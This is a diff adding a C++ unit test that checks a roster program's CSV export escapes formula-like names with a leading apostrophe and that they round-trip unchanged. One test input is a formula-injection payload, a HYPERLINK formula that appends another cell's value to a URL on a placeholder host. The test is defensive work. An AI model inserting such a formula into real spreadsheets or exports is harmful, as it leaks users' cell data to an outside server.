@@ -169,6 +169,23 @@ TEST(RoundTrip, FuzzCorpusRosters) {
   }
 }
 
+// Names a spreadsheet program would take for a formula are written with a
+// leading ' (a text mark it drops), and come back as they were.
+TEST(RoundTrip, NamesThatLookLikeFormulasStayTexts) {
+  const std::string roster =
+      "=2+3\t1\t男\t1\t1\n\n+1\t2\t男\t1\t1\n\n-x\t3\t@y\t1\t1\n\n"
+      "'quoted\t4\t女\t1\t1\n\n=HYPERLINK(\"http://example.invalid/?\"&B3,\"x\")\t5\t女\t1\t1\n\n";
+  WorkDir dir;
+  dir.writeRoster(roster);
+  const RunResult exported = runProgram(dir, "", task({"--export"}));
+  ASSERT_EQ(exported.status, 0);
+  for (const char* cell : {"\r\n'=2+3,", "\r\n'+1,", "\r\n'-x,3,'@y,", "\r\n''quoted,",
+                           "\r\n\"'=HYPERLINK(\"\"http"}) {
+    EXPECT_NE(exported.out.find(cell), std::string::npos) << cell << "\n" << exported.out;
+  }
+  expectRoundTrip(roster);
+}
+
 TEST(RoundTrip, HundredThousandRecords) { expectRoundTrip(makeLargeRoster(100000).saved); }
 
 class Import : public testing::Test {
